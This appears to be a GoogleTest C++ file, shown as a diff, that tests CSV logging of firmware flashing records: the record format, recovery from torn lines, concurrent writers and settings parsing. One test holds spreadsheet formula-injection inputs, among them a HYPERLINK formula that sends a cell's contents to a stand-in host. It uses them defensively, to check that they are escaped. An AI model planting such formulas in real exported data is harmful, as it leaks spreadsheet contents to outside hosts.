@@ -1,0 +1,347 @@
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <ctime>
+#include <filesystem>
+#include <thread>
+
+#include "conversion/parameter_import.h"
+#include "programming/record_days.h"
+#include "programming/record_file.h"
+#include "programming/record_format.h"
+#include "programming/record_location.h"
+
+#include "platform/paths.h"
+#include "platform/sha256.h"
+#include "platform/system_identity.h"
+#include "tests/test_support.h"
+
+#ifdef _WIN32
+#include <windows.h>
+#endif
+
+namespace q73::programming {
+namespace {
+
+BurnRecord Example(int number) {
+  BurnRecord record;
+  record.startTime = "2026-12-15T09:30:05+08:00";
+  record.durationMs = 1200 + number;
+  record.outcome = number % 2 == 0 ? "成功" : "失败";
+  record.exitCode = number % 2 == 0 ? 0u : 1u;
+  record.hexPath = "C:\\参数,\"第 " + std::to_string(number) + " 号\"\\dst.hex";
+  record.sha256 = std::string(64, 'a');
+  record.parameterFile = "D:\\Sonavia\\张三.txt";
+  record.user = "技术员";
+  record.computer = "LINE-3";
+  record.toolPath = "C:\\Tools\\flashloader.exe";
+  record.lastOutputLine = "done, \"ok\"";
+  return record;
+}
+
+TEST(BurnRecord, OutcomesAsRecorded) {
+  using Kind = BurnOutcome::Kind;
+  const std::pair<Kind, const char*> cases[] = {
+      {Kind::kSucceeded, "成功"},
+      {Kind::kToolFailed, "失败"},
+      {Kind::kKilled, "失败"},
+      {Kind::kStillRunning, "超时"},
+      {Kind::kToolNotFound, "找不到工具"},
+      {Kind::kLaunchFailed, "无法启动"},
+  };
+  for (const auto& [kind, text] : cases) {
+    BurnOutcome outcome;
+    outcome.kind = kind;
+    EXPECT_EQ(RecordedOutcome(outcome), text);
+  }
+}
+
+// All of a record as its readers see it: forward, and backward from the end.
+std::vector<BurnRecord> ReadAll(const std::string& path, size_t* skipped = nullptr) {
+  RecordReader reader(path);
+  std::vector<BurnRecord> records;
+  while (std::optional<BurnRecord> record = reader.Next()) {
+    records.push_back(std::move(*record));
+  }
+  std::vector<BurnRecord> backward;
+  const BackwardRead read = ForEachRecordBackward(path, [&](const BurnRecord& record) {
+    backward.insert(backward.begin(), record);
+    return true;
+  });
+  EXPECT_EQ(backward, records) << "forward and backward differ";
+  EXPECT_EQ(read.skipped, reader.skipped());
+  if (skipped != nullptr) {
+    *skipped = reader.skipped();
+  }
+  return records;
+}
+
+void Append(const std::string& path, const BurnRecord& record) {
+  const AppendResult appended = AppendBurnRecord(path, record);
+  ASSERT_TRUE(appended.ok) << appended.error;
+  EXPECT_FALSE(appended.pending);
+}
+
+TEST(BurnRecord, EveryRecordIsOnePhysicalLineThatReadsBackAsWritten) {
+  BurnRecord record = Example(1);
+  record.lastOutputLine = "two\r\nlines\rand\nmore, \"quoted\"";
+  record.note = "30 秒后结束";
+  record.toolSha256 = std::string(64, 'b');
+  record.toolVersion = "2.1.0.7";
+  const std::string line = RecordLine(record);
+  EXPECT_EQ(line.find_first_of("\r\n"), line.size() - 2);
+  BurnRecord read;
+  ASSERT_EQ(ReadRecordLine(line.substr(0, line.size() - 2), read), LineKind::kRecord);
+  record.lastOutputLine = "two  lines and more, \"quoted\"";  // Line ends became blanks.
+  EXPECT_EQ(read, record);
+  EXPECT_EQ(RecordHeader(),
+            "\xEF\xBB\xBF开始时间,用时(毫秒),结果,退出码,HEX文件,SHA-256,参数文件,用户,计算机名,"
+            "烧录工具,工具最后输出,备注,工具SHA-256,工具版本\r\n");
+}
+
+TEST(BurnRecord, NoTextReachesASpreadsheetAsAFormula) {
+  struct Case {
+    std::string text;
+    std::string stored;  // The field as a spreadsheet reads it.
+    std::string read;    // As our readers give it back.
+  };
+  const Case cases[] = {
+      {R"(=HYPERLINK("http://example.invalid/?"&A1,"details"))",
+       R"('=HYPERLINK("http://example.invalid/?"&A1,"details"))",
+       R"(=HYPERLINK("http://example.invalid/?"&A1,"details"))"},
+      {"+1", "'+1", "+1"},
+      {"-2", "'-2", "-2"},
+      {"@SUM(A1)", "'@SUM(A1)", "@SUM(A1)"},
+      {"\tcmd", "'\tcmd", "\tcmd"},
+      {"\rcmd", " cmd", " cmd"},  // A line end becomes a blank, which starts no formula.
+      {"'quoted", "''quoted", "'quoted"},
+      {"plain", "plain", "plain"},
+      {"a=b", "a=b", "a=b"},
+  };
+  for (const Case& c : cases) {
+    BurnRecord record = Example(0);
+    record.lastOutputLine = c.text;
+    const std::string line = RecordLine(record);
+    const std::vector<std::string> fields = SplitCsvLine(line.substr(0, line.size() - 2)).value();
+    EXPECT_EQ(fields[10], c.stored) << c.text;
+    BurnRecord read;
+    ASSERT_EQ(ReadRecordLine(line.substr(0, line.size() - 2), read), LineKind::kRecord);
+    EXPECT_EQ(read.lastOutputLine, c.read) << c.text;
+  }
+  // The numeric columns are ours: plain numbers.
+  BurnRecord record = Example(1);
+  record.exitCode = 4294967295u;
+  EXPECT_EQ(RecordLine(record).find("2026-12-15T09:30:05+08:00,1201,失败,4294967295,"), 0u);
+}
+
+TEST(BurnRecord, AppendsWithAHeaderOnceAndReadsBack) {
+  test::ScratchFolder folder;
+  const std::string path = folder.Path("records") + platform::kPathSeparator + "burns-x.csv";
+  Append(path, Example(0));
+  Append(path, Example(1));
+  const std::string bytes = test::ReadBytes(path);
+  EXPECT_EQ(bytes.substr(0, 3), "\xEF\xBB\xBF");
+  EXPECT_EQ(bytes.find("开始时间", 3), 3u);
+  EXPECT_EQ(bytes.find("开始时间", 4), std::string::npos);  // One header.
+  EXPECT_EQ(ReadAll(path), (std::vector<BurnRecord>{Example(0), Example(1)}));
+  EXPECT_EQ(CountDay(path, "2026-12-15")->succeeded, 1);
+  EXPECT_EQ(CountDay(path, "2026-12-15")->failed, 1);
+  EXPECT_EQ(CountDay(path, "2026-12-16")->succeeded, 0);
+  EXPECT_EQ(CountDay(folder.Path("none.csv"), "2026-12-15"), std::nullopt);
+}
+
+// Half a line left by a full disk or a power cut, then more burns: the half line is skipped,
+// and nothing after it is lost.
+TEST(BurnRecord, ATornLineLosesNothingAfterIt) {
+  const std::string header = RecordHeader();
+  const std::string good = RecordLine(Example(0));
+  struct Case {
+    const char* what;
+    std::string torn;
+  };
+  const Case cases[] = {
+      {"ends inside a quoted field", good.substr(0, good.find("\"第") + 3)},
+      {"no line end", good.substr(0, good.size() - 2)},
+      {"a tail of NULs", std::string(300, '\0')},
+  };
+  for (const Case& c : cases) {
+    test::ScratchFolder folder;
+    const std::string path = folder.Path("burns-x.csv");
+    test::WriteBytes(path, header + good + c.torn);
+    for (int i = 1; i <= 5; ++i) {
+      Append(path, Example(i));
+    }
+    size_t skipped = 0;
+    const std::vector<BurnRecord> records = ReadAll(path, &skipped);
+    ASSERT_GE(records.size(), 6u) << c.what;
+    EXPECT_EQ(std::vector<BurnRecord>(records.end() - 5, records.end()),
+              (std::vector<BurnRecord>{Example(1), Example(2), Example(3), Example(4), Example(5)}))
+        << c.what;
+    EXPECT_EQ(records.front(), Example(0)) << c.what;
+    EXPECT_EQ(records.size() + skipped, 7u) << c.what;  // The torn line, and only it, skipped.
+  }
+}
+
+TEST(BurnRecord, OldRecordsWithFewerColumnsStayReadable) {
+  test::ScratchFolder folder;
+  const std::string path = folder.Path("burns-x.csv");
+  test::WriteBytes(
+      path,
+      "\xEF\xBB\xBF开始时间,用时(毫秒),结果,退出码,HEX文件,SHA-256,参数文件,用户,计算机名,"
+      "烧录工具,工具最后输出\r\n"
+      "2021-03-01T08:00:00+08:00,900,成功,0,C:\\a.hex,abc,,tech,PC1,C:\\f.exe,ok\r\n"
+      "2024-05-01T08:00:00+08:00,901,超时,,C:\\b.hex,abc,,tech,PC1,C:\\f.exe,,\r\n"
+      "2024-05-01T08:00:00+08:00,31000,失败,3,C:\\b.hex,abc,,tech,PC1,C:\\f.exe,,"
+      "30 秒后结束\r\n");
+  Append(path, Example(0));
+  const std::vector<BurnRecord> records = ReadAll(path);
+  ASSERT_EQ(records.size(), 3u);
+  EXPECT_EQ(records[0].outcome, "成功");
+  EXPECT_EQ(records[0].lastOutputLine, "ok");
+  EXPECT_EQ(records[0].note, "");
+  EXPECT_EQ(records[1].outcome, "失败");  // The late end replaced its time-out line.
+  EXPECT_EQ(records[1].exitCode, 3u);
+  EXPECT_EQ(records[2], Example(0));
+}
+
+TEST(BurnRecord, TwoWritersAtOnceLoseNoLine) {
+  test::ScratchFolder folder;
+  const std::string path = folder.Path("burns-x.csv");
+  constexpr int kEach = 200;
+  auto writer = [&](int first) {
+    for (int i = 0; i < kEach; ++i) {
+      const AppendResult appended = AppendBurnRecord(path, Example(first + i));
+      EXPECT_TRUE(appended.ok) << appended.error;
+    }
+  };
+  std::thread one(writer, 0);
+  std::thread other(writer, 1000);
+  one.join();
+  other.join();
+  const std::vector<BurnRecord> records = ReadAll(path);
+  ASSERT_EQ(records.size(), 2u * kEach);
+  std::vector<int> seen;
+  for (const BurnRecord& record : records) {
+    seen.push_back(static_cast<int>(record.durationMs - 1200));
+    EXPECT_EQ(record, Example(seen.back()));  // Every line whole.
+  }
+  std::sort(seen.begin(), seen.end());
+  for (int i = 0; i < kEach; ++i) {
+    EXPECT_EQ(seen[i], i);
+    EXPECT_EQ(seen[kEach + i], 1000 + i);
+  }
+}
+
+#ifdef _WIN32
+// As a spreadsheet program holds a file it shows: others may read it, nobody may write.
+TEST(BurnRecord, ALineForARecordThatAnotherProgramHoldsWaitsBesideItAndGoesInLater) {
+  test::ScratchFolder folder;
+  const std::string path = folder.Path("burns-x.csv");
+  Append(path, Example(0));
+  HANDLE held = CreateFileW(test::FsPath(path).c_str(), GENERIC_READ, FILE_SHARE_READ, nullptr,
+                            OPEN_EXISTING, 0, nullptr);
+  ASSERT_NE(held, INVALID_HANDLE_VALUE);
+  for (int i = 1; i <= 2; ++i) {
+    const AppendResult appended = AppendBurnRecord(path, Example(i));
+    EXPECT_TRUE(appended.ok && appended.pending) << appended.error;
+  }
+  EXPECT_TRUE(test::Exists(PendingPath(path)));
+  // Its readers count the waiting lines too.
+  EXPECT_EQ(ReadAll(path), (std::vector<BurnRecord>{Example(0), Example(1), Example(2)}));
+  std::string error;
+  const std::optional<std::string> copy = CopyRecordForViewing(path, error);
+  ASSERT_TRUE(copy) << error;
+  EXPECT_EQ(ReadAll(*copy), (std::vector<BurnRecord>{Example(0), Example(1), Example(2)}));
+  std::filesystem::remove(test::FsPath(*copy));
+  CloseHandle(held);
+
+  Append(path, Example(3));
+  EXPECT_FALSE(test::Exists(PendingPath(path)));
+  EXPECT_EQ(ReadAll(path),
+            (std::vector<BurnRecord>{Example(0), Example(1), Example(2), Example(3)}));
+  const std::string bytes = test::ReadBytes(path);
+  EXPECT_EQ(bytes.find("开始时间", 4), std::string::npos);  // One header still.
+}
+#endif
+
+TEST(RecordLocation, TheSettingsFileAsPeopleSaveIt) {
+  test::ScratchFolder folder;
+  const std::string program = folder.Path("program") + platform::kPathSeparator;
+  std::filesystem::create_directories(test::FsPath(program));
+  const std::string shared = folder.Path("shared") + platform::kPathSeparator;
+  test::WriteBytes(folder.Path("blocker"), "a file where a folder would be");
+  struct Case {
+    const char* what;
+    std::string bytes;
+    std::string folder;
+    bool problem;
+  };
+  const std::string sharedPath = folder.Path("shared");
+  std::u16string utf16 = u"\uFEFFrecord_folder=";
+  for (const char c : sharedPath) {
+    utf16.push_back(static_cast<char16_t>(static_cast<unsigned char>(c)));
+  }
+  std::string utf16Bytes;
+  for (const char16_t unit : utf16) {
+    utf16Bytes.push_back(static_cast<char>(unit & 0xFF));
+    utf16Bytes.push_back(static_cast<char>(unit >> 8));
+  }
+  const std::string userFolder = conversion::UserDataFolder().value_or("");
+  const Case cases[] = {
+      {"UTF-8", "record_folder=" + sharedPath + "\n", shared, false},
+      {"UTF-8 with a byte-order mark and CR LF",
+       "\xEF\xBB\xBF# comment\r\nrecord_folder=" + sharedPath + "\r\n", shared, false},
+      {"UTF-16 with a byte-order mark (paths here are ASCII)", utf16Bytes, shared, false},
+      {"blanks and quotes", "  record_folder  =  \"" + sharedPath + "\"  \r\n", shared, false},
+      {"relative: to the program's folder", "[records]\nrecord_folder=records\n",
+       program + "records" + platform::kPathSeparator, false},
+      {"a folder that cannot be made",
+       "record_folder=" + folder.Path("blocker") + platform::kPathSeparator + "x\n", userFolder,
+       true},
+      {"no setting", "; nothing here\n", userFolder, false},
+  };
+  for (const Case& c : cases) {
+    test::WriteBytes(program + "Q73_Fit.ini", c.bytes);
+    const RecordLocation location = LocateRecord(program);
+    EXPECT_EQ(location.folder, c.folder) << c.what;
+    EXPECT_EQ(!location.problem.empty(), c.problem) << c.what << ": " << location.problem;
+    const std::string line = RecordLocationLine(location);
+    EXPECT_EQ(line.rfind("烧录记录:" + location.recordPath(), 0), 0u) << line;
+    if (c.problem) {
+      EXPECT_NE(line.find("Q73_Fit.ini 中的 record_folder 不能使用:"), std::string::npos) << line;
+      EXPECT_NE(line.find("记录改写在用户的数据文件夹里"), std::string::npos) << line;
+    }
+  }
+}
+
+#ifndef _WIN32
+TEST(LocalIsoTime, CarriesTheUtcOffset) {
+  // 2026-12-15 01:30:05 UTC. POSIX TZ rules need no time zone database.
+  const auto time = std::chrono::system_clock::from_time_t(1797298205);
+  const std::pair<const char*, const char*> cases[] = {
+      {"CST-8", "2026-12-15T09:30:05+08:00"},
+      {"NST+3:30", "2026-12-14T22:00:05-03:30"},
+      {"UTC0", "2026-12-15T01:30:05+00:00"},
+  };
+  {
+    test::EnvironmentGuard environment;
+    for (const auto& [zone, expected] : cases) {
+      environment.Set("TZ", zone);
+      tzset();
+      EXPECT_EQ(platform::LocalIsoTime(time), expected) << zone;
+    }
+  }
+  tzset();  // The zone this process had before.
+}
+#endif
+
+TEST(Sha256, OfAFileAndOfNothing) {
+  test::ScratchFolder folder;
+  test::WriteBytes(folder.Path("abc"), "abc");
+  EXPECT_EQ(platform::Sha256OfFile(folder.Path("abc")),
+            "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
+  EXPECT_EQ(platform::Sha256OfFile(folder.Path("none")), std::nullopt);
+}
+
+}  // namespace
+}  // namespace q73::programming
